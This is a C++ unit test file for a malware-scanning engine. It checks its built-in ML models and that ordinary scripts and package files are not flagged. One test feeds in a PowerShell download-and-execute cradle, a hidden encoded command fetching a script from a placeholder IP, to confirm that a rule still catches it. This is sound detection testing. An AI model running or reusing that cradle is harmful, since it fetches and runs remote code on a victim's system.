// The two models built into the program and how the default engine judges
// ordinary files with them.
#include <gmock/gmock.h>
#include <gtest/gtest.h>

#include "internal/engine/engine.h"
#include "internal/engine/engine_models.h"
#include "internal/engine/mlfeatures.h"
#include "internal/engine/mlmodel.h"
#include "internal/engine/mlscript.h"

namespace engine {
namespace {

// One row of expectations for a built-in model. The file and the feature names are given as
// functions, so each is fetched when the loop calls it. The number of trees must match exactly,
// while maxNodes is only an upper bound for each single tree.
struct builtinCase {
  std::string_view (*file)();
  std::string featureSet;
  const std::vector<std::string>& (*names)();
  std::string id;
  size_t trees, maxNodes;
  double suspicious, malicious;
};

// Loads each model against the feature names that the running code produces. The names are
// compared element by element, so renaming, adding or reordering a feature fails here until the
// model fits it again.
TEST(BuiltinModels, CarryTheirIdsFeaturesThresholdsAndLayout) {
  const builtinCase cases[] = {
      {builtinFileModelFile, "svml-features-1", MLFeatureNames, "svml-gbdt-2026.11.10b", 300, 61,
       0.3723692666539276, 0.9999},
      {builtinScriptModelFile, "svml-script-features-1", mlScriptFeatureNames, "svml-script-gbdt-2026.11.10b", 150,
       29, 0.6427635525880223, 0.9833307012640763},
  };
  for (const builtinCase& c : cases) {
    SCOPED_TRACE(c.id);
    base::Result<mlModelPtr> m = loadModel(c.file(), c.featureSet, c.names());
    // An assertion that stops the test, because the result is dereferenced right after it.
    ASSERT_TRUE(m) << m.error().message();
    const mlModel& model = **m;
    EXPECT_EQ(model.ID, c.id);
    EXPECT_EQ(model.FeatureVersion, c.featureSet);
    EXPECT_EQ(model.Features, c.names());
    EXPECT_EQ(model.Base, 0);
    // The thresholds are compared without a tolerance: the stored number has to read back as the
    // very same double as the literal in the table.
    EXPECT_EQ(model.Thresholds.Suspicious, c.suspicious);
    EXPECT_EQ(model.Thresholds.Malicious, c.malicious);
    EXPECT_TRUE(model.Calibration.contains("dataset"));
    ASSERT_EQ(model.Trees.size(), c.trees);
    for (const mlTree& t : model.Trees) {
      ASSERT_LE(t.Feature.size(), c.maxNodes);
      // Node 0 is the root. It must carry the value 0, so whatever a tree contributes comes from
      // the nodes below it.
      EXPECT_EQ(t.Value[0], 0);
      for (size_t k = 0; k < t.Feature.size(); ++k)
        if (t.Feature[k] < 0) {
          // A negative feature marks a leaf. The condition accepts any negative number so that a
          // leaf marked -2, for example, is caught here instead of being passed over. Both child
          // indices of a leaf must be 0.
          EXPECT_EQ(t.Feature[k], -1);
          EXPECT_EQ(t.Left[k], 0);
          EXPECT_EQ(t.Right[k], 0);
        }
    }
  }
}

// Builds an engine in two ways, by default and from a rule package given without its three
// optional parts, and expects the same file model and the same script model mode from both.
// Supplying other rules must not switch the models off.
TEST(BuiltinModels, DefaultEngineUsesThem) {
  base::Result<Engine> e = NewDefault();
  ASSERT_TRUE(e);
  EXPECT_EQ(e->MLModel(), "svml-gbdt-2026.11.10b");
  EXPECT_EQ(e->ScriptModelMode(), "report");
  EXPECT_EQ(builtinFileModel(), builtinFileModel());  // loaded once
  base::Result<Engine> package = NewFromParts(R"({"schema": 1, "version": 3, "rules": [
      {"id": "SVHE-T-ELF", "title": "elf", "severity": "high", "weight": 20,
       "match": {"fact": "file.type", "eq": "elf"}}]})",
                                              std::nullopt, std::nullopt, std::nullopt);
  ASSERT_TRUE(package);
  EXPECT_EQ(package->MLModel(), "svml-gbdt-2026.11.10b");
  EXPECT_EQ(package->ScriptModelMode(), "report");
}

// Analyses a text held in memory under the given path. The size is in bytes, so an accented letter
// in a sample counts as more than one.
Result analyzeText(const Engine& e, const std::string& text, const std::string& name) {
  return e.Analyze(MemorySource(text), static_cast<int64_t>(text.size()), name, {});
}

// Two conditions hold for each sample: the verdict is clean, and a model that gave a result
// assigned no level. The second catches a model that starts to lean towards a level even where the
// verdict does not show it.
TEST(BuiltinModels, OrdinaryFilesStayCleanWithoutAModelLevel) {
  const Engine e = *NewDefault();
  const std::pair<std::string, std::string> files[] = {
      {"benigno.sh", "#!/bin/sh\n# comprobación sencilla\necho hola\n"},
      {"benigno.txt", "Hola, este es un archivo de texto benigno.\n"},
      {"informe.ps1", "$items = Get-ChildItem -Path C:\\Informes -Filter *.csv\nforeach ($i in $items) {\n"
                      "  Write-Output \"$($i.Name) $($i.Length)\"\n}\n"},
      {"listar.vbs", "Set fso = CreateObject(\"Scripting.FileSystemObject\")\nFor Each f In fso.GetFolder(\"C:\\Datos\").Files\n"
                     "  WScript.Echo f.Name\nNext\n"},
      {"copia.bat", "@echo off\nrem copia diaria\nrobocopy C:\\Datos D:\\Copia /E\necho Listo\n"},
      {"suma.py", "import sys\n\n\ndef main():\n    print(sum(int(a) for a in sys.argv[1:]))\n\n\nmain()\n"},
      {"tabla.js", "function total(rows) {\n  return rows.reduce((a, r) => a + r.price, 0);\n}\nconsole.log(total([]));\n"},
      {"lineas.pl", "#!/usr/bin/perl\nuse strict;\nmy @l = <STDIN>;\nprintf(\"%d lineas\\n\", scalar @l);\n"},
      {"saludo.rb", "#!/usr/bin/env ruby\n['eva', 'juan'].each do |p|\n  puts \"buenos dias, #{p}\"\nend\n"},
      {"fecha.php", "<?php\n$hoy = date('Y-m-d');\nprintf(\"Hoy es %s\\n\", $hoy);\n"},
  };
  for (const auto& [name, text] : files) {
    SCOPED_TRACE(name);
    Result r = analyzeText(e, text, "/tmp/" + name);
    EXPECT_EQ(r.Verdict, "clean");
    // A model result is optional, so a sample that a model did not judge passes. The probability
    // is printed on failure to show how far off the score was.
    if (r.ML) {
      EXPECT_EQ(r.ML->Level, "") << r.ML->Probability;
    }
    if (r.ScriptML) {
      EXPECT_EQ(r.ScriptML->Level, "") << r.ScriptML->Probability;
    }
  }
}

// What installed packages are full of: one-line re-exports, constants modules,
// minified bundles, packed data tables and the list of the platform's modules.
TEST(BuiltinModels, PackageFilesAreNotMalicious) {
  // One engine serves the whole table, since building it for each sample would only repeat the
  // same work.
  const Engine e = *NewDefault();
  const std::pair<std::string, std::string> files[] = {
      {"sinh.js", "module.exports = require(\"core-js-pure/features/math/sinh\");"},
      {"with.js", "module.exports = require('../../../full/array/virtual/with');\n"},
      {"constants.js",
       "\"use strict\";\nObject.defineProperty(exports, \"__esModule\", { value: true });\n"
       "exports.RE_SUBNET_STRING = exports.RE_ADDRESS = exports.GROUPS = exports.BITS = void 0;\nexports.BITS = 32;\n"
       "exports.GROUPS = 4;\nexports.RE_ADDRESS = /^(25[0-5]|2[0-4][0-9]|1[0-9][0-9]|[1-9]?[0-9])\\.(25[0-5]|2[0-4][0-9]|"
       "1[0-9][0-9]|[1-9]?[0-9])$/g;\nexports.RE_SUBNET_STRING = /\\/\\d{1,2}$/;\n//# sourceMappingURL=constants.js.map"},
      {"index.min.js",
       "var y=Object.defineProperty;var u=(t,r)=>{for(var e in r)y(t,e,{get:r[e],enumerable:!0})};var i={};"
       "u(i,{isexe:()=>C,sync:()=>A});import{statSync as w}from\"node:fs\";import{stat as S}from\"node:fs/promises\";"
       "var C=async(t,r={})=>{let{ignoreErrors:e=!1}=r;try{return d(await S(t),r)}catch(s){let o=s;"
       "if(e||o.code===\"EACCES\")return!1;throw o}};\n"},
      {"builtin-modules.json",
       "[\n  \"assert\",\n  \"buffer\",\n  \"child_process\",\n  \"cluster\",\n  \"crypto\",\n  \"dgram\",\n"
       "  \"dns\",\n  \"fs\",\n  \"http\",\n  \"https\",\n  \"net\",\n  \"os\",\n  \"path\",\n  \"zlib\"\n]\n"},
      {"aac.js",
       "module.exports={A:{A:{\"1\":\"F A B\",\"2\":\"J D E 6B\"},B:{\"1\":\"C K L G M N O P Q R S T U V W X\"},"
       "C:{\"2\":\"7B qB I r J D E F A B C K L G M N O s t u 8B 9B\"}},B:6,C:\"AAC audio file format\",D:true};"},
      {"Arabic.js",
       "const set = require('regenerate')(0xFDCF, 0x1EE24, 0x1EE27, 0x1EE39);\n"
       "set.addRange(0x600, 0x604).addRange(0x606, 0x60B).addRange(0x60D, 0x61A);\nexports.characters = set;\n"},
  };
  for (const auto& [name, text] : files) {
    SCOPED_TRACE(name);
    // Weaker than the check on ordinary files: a suspicious verdict is tolerated here and only a
    // malicious one fails. The samples are named as if they lay in an installed package's
    // directory, because the path is part of what is analysed.
    EXPECT_NE(analyzeText(e, text, "/usr/share/nodejs/pkg/" + name).Verdict, "malicious");
  }
}

// The opposite check to the harmless samples: a text with several loud download and hiding
// constructs must still be reported, and not by a model alone.
TEST(BuiltinModels, APowerShellProbeStillTripsARule) {
  const std::string probe =
      "$c = New-Object Net.WebClient\nIEX $c.DownloadString('http://192.0.2.10/p.ps1')\n"
      "powershell -nop -w hidden -enc SQBFAFgA\n";
  Result r = analyzeText(*NewDefault(), probe, "/tmp/sonda.ps1");
  bool rule = false;
  // Looks for at least one detection whose id lacks the model prefix. Once found, the flag stays
  // true whatever follows, so the order of the detections does not matter.
  for (const Detection& d : r.Detections) rule = rule || !d.ID.starts_with("SVHE-ML");
  EXPECT_TRUE(rule);
  EXPECT_NE(r.Verdict, "clean");
}

}  // namespace
}  // namespace engine
